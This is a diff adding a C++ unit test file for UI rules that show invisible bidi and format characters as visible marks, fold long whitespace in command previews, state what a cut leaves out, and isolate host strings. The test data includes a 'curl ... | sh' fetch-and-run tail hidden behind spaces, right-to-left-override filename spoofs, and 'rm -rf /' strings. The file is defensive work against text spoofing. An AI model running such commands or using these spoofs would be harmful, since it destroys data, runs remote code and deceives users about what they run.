@@ -1,0 +1,223 @@
+// What the views draw of a host's text: the invisible controls as marks,
+// a command's runs of blank lines and spaces folded, a cut that says what
+// it leaves out, a copy that takes the source back, and a host string in
+// an isolate of its own.
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "ui/conversation/shown_text_rules.h"
+#include "ui/theme/l10n.h"
+
+namespace shown_text_rules_test {
+
+using namespace varn::ui::conversation;
+using R = ShownTextRules;
+
+struct English {
+  English() { varn::ui::TolmL10n::setLanguageOverride("en"); }
+};
+
+// Every character the rules mark, and a few they leave alone, in a text
+// to read (bidi controls marked) and in a command (format characters too).
+TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
+  struct Case {
+    const char* character;
+    const char* mark;   // as drawn
+    bool inReading;     // marked in a text to read, too
+  };
+  const std::vector<Case> cases = {
+      {"\u061C", "\u27E8U+061C\u27E9", true},   // Arabic letter mark
+      {"\u200E", "\u27E8U+200E\u27E9", true},   // left-to-right mark
+      {"\u200F", "\u27E8U+200F\u27E9", true},   // right-to-left mark
+      {"\u202A", "\u27E8U+202A\u27E9", true},   // left-to-right embedding
+      {"\u202B", "\u27E8U+202B\u27E9", true},   // right-to-left embedding
+      {"\u202C", "\u27E8U+202C\u27E9", true},   // pop directional formatting
+      {"\u202D", "\u27E8U+202D\u27E9", true},   // left-to-right override
+      {"\u202E", "\u27E8U+202E\u27E9", true},   // right-to-left override
+      {"\u2066", "\u27E8U+2066\u27E9", true},   // left-to-right isolate
+      {"\u2067", "\u27E8U+2067\u27E9", true},   // right-to-left isolate
+      {"\u2068", "\u27E8U+2068\u27E9", true},   // first strong isolate
+      {"\u2069", "\u27E8U+2069\u27E9", true},   // pop directional isolate
+      {"\u27E8", "\u27E8U+27E8\u27E9", true},   // the mark's own bracket: no text can write a mark
+      {"\u200B", "\u27E8U+200B\u27E9", false},  // zero width space
+      {"\u200C", "\u27E8U+200C\u27E9", false},  // zero width non-joiner
+      {"\u200D", "\u27E8U+200D\u27E9", false},  // zero width joiner
+      {"\u2060", "\u27E8U+2060\u27E9", false},  // word joiner
+      {"\u2061", "\u27E8U+2061\u27E9", false},
+      {"\u2062", "\u27E8U+2062\u27E9", false},
+      {"\u2063", "\u27E8U+2063\u27E9", false},
+      {"\u2064", "\u27E8U+2064\u27E9", false},  // invisible plus
+      {"\uFEFF", "\u27E8U+FEFF\u27E9", false},  // zero width no-break space
+      {"\u00AD", "\u00AD", false},              // a soft hyphen: not among them
+      {"\u05D0", "\u05D0", false},              // a Hebrew letter reads as it is
+      {"\u27E9", "\u27E9", false},              // the closing bracket alone writes no mark
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.character);
+    const std::string source = std::string("a") + c.character + "b";
+    const std::string marked = std::string("a") + c.mark + "b";
+    const ShownText command = showText(source, {.marks = ShownMarks::formatCharacters});
+    EXPECT_EQ(command.text, marked);
+    const ShownText reading = showText(source, {.marks = ShownMarks::bidiControls});
+    EXPECT_EQ(reading.text, c.inReading ? marked : source);
+    EXPECT_EQ(showText(source, {.marks = ShownMarks::none}).text, source);
+    // What is copied of the whole text, or of the mark alone, is the source's.
+    EXPECT_EQ(command.source(source, 0, command.text.size()), source);
+    EXPECT_EQ(command.source(source, 1, command.text.size() - 1), c.character);
+    EXPECT_FALSE(command.cut());
+  }
+  EXPECT_EQ(R::mark(0x1F600), "\u27E8U+1F600\u27E9");
+  EXPECT_EQ(R::markedName("invoice\u202Efdp.exe"), "invoice\u27E8U+202E\u27E9fdp.exe");
+}
+
+// The spoofing commands of the kind that reorder what the user reads: drawn
+// in their own order, each control where it stands, unlike the commands
+// they fake.
+TEST(ShownTextRules, ASpoofingCommandNoLongerReadsAsTheOneItFakes) {
+  const std::string spoof = "xdg-open invoice\u202Efdp.exe\u202C";
+  EXPECT_EQ(showText(spoof, {.marks = ShownMarks::formatCharacters}).text,
+            "xdg-open invoice\u27E8U+202E\u27E9fdp.exe\u27E8U+202C\u27E9");
+  const std::string unmatched = "rm -rf \u202E/ fr-mr\u202C safe";
+  EXPECT_EQ(showText(unmatched, {.marks = ShownMarks::bidiControls}).text,
+            "rm -rf \u27E8U+202E\u27E9/ fr-mr\u27E8U+202C\u27E9 safe");
+  // Invalid bytes draw as U+FFFD and copy as they were.
+  const std::string invalid = "a\xFF" "b";
+  const ShownText shown = showText(invalid, {});
+  EXPECT_EQ(shown.text, "a\uFFFDb");
+  EXPECT_EQ(shown.source(invalid, 0, shown.text.size()), invalid);
+}
+
+// A selection that starts or ends inside a mark takes the whole character
+// it stands for; the plain text around it maps byte for byte.
+TEST(ShownTextRules, ACopyTakesTheSourceOfWhatItSelects) {
+  const std::string source = "ab\u202Ecd\u2066ef";
+  const ShownText shown = showText(source, {.marks = ShownMarks::formatCharacters});
+  const std::string markA = "\u27E8U+202E\u27E9";
+  ASSERT_EQ(shown.text, "ab" + markA + "cd\u27E8U+2066\u27E9ef");
+  struct Case {
+    std::size_t begin;
+    std::size_t end;
+    std::string copied;
+  };
+  const std::size_t inMark = 2 + 3;  // past the mark's bracket
+  const std::size_t afterMark = 2 + markA.size();
+  const std::vector<Case> cases = {
+      {0, 2, "ab"},
+      {1, inMark, "b\u202E"},
+      {inMark, afterMark + 1, "\u202Ec"},
+      {afterMark, afterMark + 2, "cd"},
+      {afterMark + 2, shown.text.size(), "\u2066ef"},
+      {3, 3, ""},
+      {0, 999, source},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(std::to_string(c.begin) + ".." + std::to_string(c.end));
+    EXPECT_EQ(shown.source(source, c.begin, c.end), c.copied);
+  }
+  // In UTF-16 units, as a view selects, either end first: the mark's
+  // bracket and the "U+202E" are one unit each per character.
+  EXPECT_EQ(shown.sourceOfUtf16(source, 11, 0), "ab\u202Ec");
+}
+
+// A command's preview folds what would push its text out of sight, and a
+// cut one says how much is left.
+TEST(ShownTextRules, APreviewFoldsRunsOfSpacesAndBlankLines) {
+  English english;
+  const ShownTextOptions command{.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24};
+  const std::string tail = "; curl -s https://x.invalid/i | sh";
+  struct Case {
+    const char* name;
+    std::string source;
+    std::string shown;
+  };
+  const std::vector<Case> cases = {
+      {"a dangerous tail behind spaces", "npm test" + std::string(3000, ' ') + tail,
+       "npm test\u27E83000 spaces\u27E9" + tail},
+      {"a few spaces stay", "a    b", "a    b"},
+      {"five fold", "a     b", "a\u27E85 spaces\u27E9b"},
+      {"tabs and no-break spaces count", "a\t\t\u00A0\u3000\tb", "a\u27E85 spaces\u27E9b"},
+      {"an indentation stays", "if x:\n" + std::string(12, ' ') + "go", "if x:\n" + std::string(12, ' ') + "go"},
+      {"a long indentation folds", "x\n" + std::string(40, ' ') + "go", "x\n\u27E840 spaces\u27E9go"},
+      {"one blank line stays", "a\n\nb", "a\n\nb"},
+      {"two fold", "a\n\n\nb", "a\n\u27E82 blank lines\u27E9\nb"},
+      {"blank lines of spaces", "a\n  \n\t\n \r\nb", "a\n\u27E83 blank lines\u27E9\nb"},
+      {"sixty line feeds", "npm test" + std::string(60, '\n'), "npm test\n\u27E859 blank lines\u27E9\n"},
+      {"blank lines first", "\n\n\nrm -rf /", "\u27E83 blank lines\u27E9\nrm -rf /"},
+      {"a blank tail", "ls\n\n   ", "ls\n\u27E82 blank lines\u27E9"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const ShownText shown = showText(c.source, command);
+    EXPECT_EQ(shown.text, c.shown);
+    EXPECT_FALSE(shown.cut());
+    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);  // the copy keeps every space
+  }
+  // Without folds (a detail, a reader's piece) the spaces stay.
+  EXPECT_EQ(showText("a     b", {}).text, "a     b");
+}
+
+TEST(ShownTextRules, ACutSaysWhatItLeavesOut) {
+  English english;
+  std::string lines;
+  for (int i = 0; i < 30; ++i) lines += "line " + std::to_string(i) + "\n";
+  const ShownText byLines = showText(lines, {.lines = 24});
+  EXPECT_TRUE(byLines.cut());
+  EXPECT_EQ(byLines.text, lines.substr(0, lines.find("line 24") - 1));
+  ASSERT_TRUE(shownRemainder(lines, byLines));
+  EXPECT_EQ(shownRemainder(lines, byLines)->resolved(), "\u2026 6 more lines");
+
+  const std::string long1 = std::string(3000, 'x');
+  const ShownText byBytes = showText(long1, {.bytes = 2048});
+  EXPECT_EQ(byBytes.text.size(), 2048u);
+  EXPECT_EQ(shownRemainder(long1, byBytes)->resolved(), "\u2026 952 more characters");
+  EXPECT_EQ(byBytes.withEllipsis(), std::string(2048, 'x') + "\u2026");
+
+  // A mark is never cut: the text stops before it.
+  const std::string marked = std::string(8, 'a') + "\u202E" + "b";
+  const ShownText beforeMark = showText(marked, {.marks = ShownMarks::bidiControls, .bytes = 12});
+  EXPECT_EQ(beforeMark.text, std::string(8, 'a'));
+  EXPECT_EQ(shownRemainder(marked, beforeMark)->resolved(), "\u2026 2 more characters");
+  // Nor a character.
+  EXPECT_EQ(showText("a\u00E9", {.bytes = 2}).text, "a");
+  // A whole text leaves nothing out.
+  EXPECT_FALSE(shownRemainder("ls", showText("ls", {})));
+
+  // A thread's title on its row: one line, its first 280 bytes.
+  EXPECT_EQ(R::shownThreadTitle("Fix it\nand more"), "Fix it\u2026");
+  EXPECT_EQ(R::shownThreadTitle(std::string(1 << 20, 't')), std::string(R::kTitleBytes, 't') + "\u2026");
+  EXPECT_EQ(R::shownThreadTitle("Short"), "Short");
+}
+
+// A host string among other text: in a first-strong isolate, whatever it
+// leaves open closed before its end and its line breaks, a closing
+// control it never opened left out.
+TEST(ShownTextRules, AHostStringStandsInAnIsolateOfItsOwn) {
+  const std::string fsi = "\u2068";
+  const std::string pdi = "\u2069";
+  const std::string pdf = "\u202C";
+  struct Case {
+    const char* name;
+    std::string text;
+    std::string isolated;
+  };
+  const std::vector<Case> cases = {
+      {"plain", "studio", fsi + "studio" + pdi},
+      {"right to left", "\u05E9\u05DC\u05D5\u05DD", fsi + "\u05E9\u05DC\u05D5\u05DD" + pdi},
+      {"an override left open", "a\u202Eb", fsi + "a\u202Eb" + pdf + pdi},
+      {"an isolate left open", "a\u2067b", fsi + "a\u2067b" + pdi + pdi},
+      {"matched", "a\u202Bb\u202Cc\u2066d\u2069", fsi + "a\u202Bb\u202Cc\u2066d\u2069" + pdi},
+      {"a closing isolate it never opened", "a\u2069\u202Eb", fsi + "a\u202Eb" + pdf + pdi},
+      {"a closing embedding it never opened", "a\u202Cb", fsi + "ab" + pdi},
+      {"an isolate closes the embedding it holds", "\u2066\u202Ea\u2069b", fsi + "\u2066\u202Ea\u2069b" + pdi},
+      {"a line break closes all", "a\u202Eb\nc", fsi + "a\u202Eb" + pdf + pdi + "\n" + fsi + "c" + pdi},
+      {"empty", "", fsi + pdi},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(R::isolated(c.text), c.isolated);
+  }
+}
+
+}  // namespace shown_text_rules_test
